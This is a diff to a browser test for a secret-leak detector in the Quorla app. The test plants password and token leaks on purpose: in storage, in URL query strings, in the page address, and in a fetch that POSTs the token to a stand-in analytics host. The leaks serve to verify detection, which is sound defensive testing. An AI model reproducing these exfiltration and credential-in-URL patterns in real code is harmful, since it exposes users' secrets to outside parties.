@@ -5,17 +5,21 @@ import { SecretWatch } from './secretWatch';
 
 // The watch that every flow runs under, shown to catch each kind of leak. It runs on a bare page:
 // the app fixture would fail this test for the leaks it plants.
-test('the secret watch finds a secret in each place it may not be, and passes the secure store and the export', async ({ page, sandbox, context }) => {
+test('the secret watch finds a secret in each place it may not be, and passes the export', async ({ page, sandbox, context }) => {
   await sandbox.admin.reset();
   await page.route(/^https?:\/\/(?!127\.0\.0\.1[:/]|localhost[:/])/, (route) => route.abort());
   const watch = new SecretWatch(page, new URL(sandbox.url).origin);
   await watch.start();
   await logIn(page, sandbox);
   await expect(page.getByTestId('landing.list').filter({ visible: true })).toBeVisible({ timeout: 15_000 });
-  // While the session lasts the secure store's copies hold the token: that is no leak.
   expect(await watch.leaks(await sandbox.admin.secrets(), context)).toEqual([]);
-
   const token = (await sandbox.admin.secrets()).find((s) => s.kind === 'token')!.value;
+  // Signed out: from now on the page's memory may not hold the password either.
+  await page.getByTestId('landing.account').filter({ visible: true }).click();
+  await page.getByTestId('accountSettings.signOut').filter({ visible: true }).click();
+  await page.getByTestId('alertDialog.button2').click();
+  await expect(page.getByTestId('loginPassword').filter({ visible: true })).toBeVisible();
+
   await page.evaluate(
     async ({ password, token, origin }) => {
       console.log(`typed ${password}`);
@@ -35,9 +39,10 @@ test('the secret watch finds a secret in each place it may not be, and passes th
       await fetch(`${origin}/api/v1/dashboard/exporttransactions?token=${token}&start_date=2026-01-01&end_date=2026-01-31`).catch(() => {});
       await fetch(`${origin}/api/v1/dashboard/dashboarddata?pwd=${encodeURIComponent(password)}`).catch(() => {});
       await fetch('https://analytics.example.com/collect', { method: 'POST', body: token }).catch(() => {});
-      // A logout drops every copy of the secure store; a secure value written after it is a leak.
-      for (const key of Object.keys(sessionStorage)) if (key.startsWith('quorla.secure.')) sessionStorage.removeItem(key);
+      // The secure store keeps memory only: a copy under its old prefix is a leak as well.
       sessionStorage.setItem('quorla.secure.__qhm__lpw', password);
+      // A route's parameters never reach the page's address.
+      history.pushState({}, '', `/card-details-actions?pin=${encodeURIComponent(password)}`);
     },
     { password: DEMO_PASSWORD, token, origin: new URL(sandbox.url).origin },
   );
@@ -50,8 +55,10 @@ test('the secret watch finds a secret in each place it may not be, and passes th
       'localStorage write remembered: token',
       'localStorage remembered: token',
       'sessionStorage write draft: password',
-      'sessionStorage draft after logout: password',
-      'sessionStorage quorla.secure.__qhm__lpw after logout: password',
+      'sessionStorage draft: password',
+      'sessionStorage write quorla.secure.__qhm__lpw: password',
+      'sessionStorage quorla.secure.__qhm__lpw: password',
+      'page address: password',
       'heap after logout: password',
       'cookie write : token',
       'cookie session: token',
